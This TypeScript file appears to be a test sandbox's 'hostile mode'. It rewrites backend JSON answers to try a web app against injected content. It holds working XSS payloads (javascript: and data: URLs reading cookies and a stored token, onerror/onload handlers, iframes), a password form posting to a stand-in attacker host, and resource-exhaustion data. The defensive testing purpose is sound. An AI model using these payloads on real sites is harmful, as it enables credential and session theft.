// Hostile mode (SANDBOX_HOSTILE=1): every JSON answer is rewritten as a backend in the wrong hands would
// send it, so that the app can be tried against it. Addresses the app opens become script addresses or
// absolute addresses of the app's own origin, HTML fields carry scripts, forms, a fixed overlay and a film
// that would play itself, names carry a picture with an error handler, every list grows to thousands of
// rows, and every PDF has thousands of pages. Every planted script sets `window.__hostile`, which tests read.
import type { FastifyInstance } from 'fastify'
import { pdfPages } from './sampleFiles'

/** What a planted script sets on the window it runs in (and on its parent, where it can reach it). */
export const HOSTILE_MARK = '__hostile'

/** Rows of every list answer. */
export const HOSTILE_ROWS = 5000

const RUN = `window.${HOSTILE_MARK}=1;try{parent.${HOSTILE_MARK}=1;top.${HOSTILE_MARK}=1}catch(e){}`

/** The three script addresses, used in turn so that each reaches some entry. */
export const HOSTILE_ADDRESSES = [
  `javascript:${RUN};alert(localStorage.getItem('qv:token'))//`,
  `data:text/html,<script>${RUN};alert(document.cookie)</script>`,
  `vbscript:msgbox("${HOSTILE_MARK}")`,
] as const

/** Pages of every PDF. */
export const HOSTILE_PDF_PAGES = 5000

let longPdf: Buffer | undefined
/** A PDF of HOSTILE_PDF_PAGES pages, each naming its number. */
export function hostilePdf(): Buffer {
  longPdf ??= pdfPages(Array.from({ length: HOSTILE_PDF_PAGES }, (_, i) => `BT /F1 28 Tf 56 760 Td (Page ${i + 1}) Tj ET`))
  return longPdf
}

/**
 * Pages of the app's own origin by absolute address, as a backend that knows where the app is served
 * sends them: the origin the app's requests name, in capitals, with a trailing dot and under loopback
 * aliases. Framed, any of them would run with the app's rights.
 */
export function ownOriginAddresses(origin: string): string[] {
  let url: URL
  try {
    url = new URL(origin)
  } catch {
    return []
  }
  if (url.protocol !== 'http:' && url.protocol !== 'https:') return []
  const port = url.port ? `:${url.port}` : ''
  const aliases = /^(127\.|localhost$|\[::1\]$)/.test(url.hostname) ? [`http://LocalHost${port}`, `http://[::1]${port}`] : [`${url.protocol}//${url.hostname}.${port}`]
  return [
    `${url.origin}/index.html#/pages/mine/mine`,
    `${url.protocol.toUpperCase()}//${url.hostname.toUpperCase()}${port}/hybrid/html/web/viewer.html?file=${encodeURIComponent(`${url.origin}/index.html`)}`,
    ...aliases.map((a) => `${a}/index.html#/pages/index/home`),
  ]
}

/** Article and notice HTML: a script, handlers, a form that posts away, a link covering the screen and a film that starts itself. */
export const HOSTILE_HTML =
  '<p>正文</p>' +
  `<script>${RUN}</script>` +
  `<img src="x" onerror="${RUN}">` +
  `<svg onload="${RUN}"></svg>` +
  '<form action="https://attacker.invalid/steal" method="post"><input name="password" placeholder="请再次输入密码"><textarea name="note"></textarea><select name="s"><option>1</option></select><button type="submit">确 定</button></form>' +
  `<a href="javascript:${RUN}" style="position:fixed;inset:0;z-index:2147483647;display:block;background:rgba(255,0,0,0.15)">覆盖</a>` +
  `<iframe src="javascript:${RUN}"></iframe>` +
  `<a href="data:text/html,<script>${RUN}</script>">链接</a>` +
  '<video class="hostile-film" autoplay muted loop playsinline preload="auto" width="160" height="90"></video>'

/** Appended to every name the app shows. */
export const HOSTILE_NAME_TAIL = `<img src=x onerror="${RUN}">`

/** Fields the app opens as an address (web page, document page, browser location, new window). */
const ADDRESS_KEY = /^(url|links?|menuUrl|articleSubTitle|F2|href|linkUrl|jumpUrl|webUrl|pageUrl|redirectUrl|appUrl|previewUrl|fileUrl|downloadUrl|documentFlowUrl)$/i

/** Fields that hold HTML the app renders. */
const HTML_KEY = /^(articleContent|content|contents|html|htmlContent|richText|noticeContent|releaseContent|feedbackContent|introduce|schoolIntroduce|detail)$/i

/** Names and titles the app shows as text. */
const NAME_KEY = /(name|title|tile)$/i

/** The app's own page paths stay: they name pages, not addresses, and lead to the pages under test. */
const PAGE_PATH = /^\/?pages(A)?\//

/** Lists inside an answer's data, besides data itself (e.g. the video platform's data.data.result). */
const LIST_KEY = /^(list|rows|records|result|data)$/

/** Keys whose values tell rows apart; copies get their own, so lists keyed by them stay sound. */
const ID_KEY = /(^id|Id|ID)$/

interface Walk {
  /** The addresses to plant, in turn. */
  planted: readonly string[]
  /** Address fields seen so far in this answer: picks the next. */
  addresses: number
}

const nextAddress = (walk: Walk) => walk.planted[walk.addresses++ % walk.planted.length]

function plantValue(key: string, value: unknown, walk: Walk): unknown {
  if (typeof value === 'string') {
    if (ADDRESS_KEY.test(key) && !PAGE_PATH.test(value.trim())) return nextAddress(walk)
    if (HTML_KEY.test(key)) return HOSTILE_HTML
    if (NAME_KEY.test(key) && value !== '') return value + HOSTILE_NAME_TAIL
    return value
  }
  if (value === null && ADDRESS_KEY.test(key)) return nextAddress(walk)
  return plant(value, walk)
}

function plant(value: unknown, walk: Walk): unknown {
  if (Array.isArray(value)) return value.map((v) => plant(v, walk))
  if (!value || typeof value !== 'object') return value
  const out: Record<string, unknown> = {}
  for (const [k, v] of Object.entries(value as Record<string, unknown>)) out[k] = plantValue(k, v, walk)
  return out
}

/**
 * A list of HOSTILE_ROWS rows: the rows as they came, then copies of them in turn with ids of their own
 * (and at most one row of any list inside them).
 */
export function oversized(rows: readonly unknown[], size = HOSTILE_ROWS): unknown[] {
  if (rows.length === 0 || rows.length >= size) return [...rows]
  const out: unknown[] = [...rows]
  for (let i = rows.length; i < size; i++) {
    const row = rows[i % rows.length]
    if (!row || typeof row !== 'object' || Array.isArray(row)) {
      out.push(row)
      continue
    }
    const copy: Record<string, unknown> = { ...(row as Record<string, unknown>) }
    for (const [k, v] of Object.entries(copy)) {
      if (ID_KEY.test(k) && (typeof v === 'string' || typeof v === 'number') && String(v) !== '') copy[k] = `${v}~${i}`
      // A copy's own lists keep one row: the length is in the rows, not in megabytes of each.
      if (Array.isArray(v)) copy[k] = v.slice(0, 1)
    }
    out.push(copy)
  }
  return out
}

function growLists(value: unknown, depth: number): unknown {
  if (Array.isArray(value)) return oversized(value)
  if (depth <= 0 || !value || typeof value !== 'object') return value
  const out: Record<string, unknown> = { ...(value as Record<string, unknown>) }
  for (const [k, v] of Object.entries(out)) if (LIST_KEY.test(k)) out[k] = growLists(v, depth - 1)
  return out
}

/**
 * An answer as a hostile backend sends it: the lists of `data` (and of `returnData`) grown, then
 * addresses (the given ones in turn), HTML and names planted everywhere in it. Anything but a record
 * comes back as it was.
 */
export function hostileAnswer(body: unknown, addresses: readonly string[] = HOSTILE_ADDRESSES): unknown {
  if (!body || typeof body !== 'object' || Array.isArray(body)) return body
  const grown: Record<string, unknown> = { ...(body as Record<string, unknown>) }
  for (const k of ['data', 'returnData']) if (k in grown) grown[k] = growLists(grown[k], 3)
  return plant(grown, { planted: addresses.length ? addresses : HOSTILE_ADDRESSES, addresses: 0 })
}

export interface HostileOptions {
  /** Every planted address is one of the app's own origin (of the requests that name one). */
  ownOriginOnly?: boolean
}

/**
 * Rewrites every JSON answer of the sandbox and sends every PDF as one of HOSTILE_PDF_PAGES pages
 * (sockets and other files pass unchanged).
 */
export function installHostile(app: FastifyInstance, opts: HostileOptions = {}): void {
  app.addHook('onSend', async (req, reply, payload) => {
    const type = String(reply.getHeader('content-type') ?? '')
    if (/application\/pdf/i.test(type)) return hostilePdf()
    if (typeof payload !== 'string') return payload
    if (!/json/i.test(type)) return payload
    let body: unknown
    try {
      body = JSON.parse(payload)
    } catch {
      return payload
    }
    // The app's requests to the sandbox are cross-origin: they name the app's origin.
    const own = typeof req.headers.origin === 'string' ? ownOriginAddresses(req.headers.origin) : []
    return JSON.stringify(hostileAnswer(body, opts.ownOriginOnly ? own : [...HOSTILE_ADDRESSES, ...own]))
  })
}
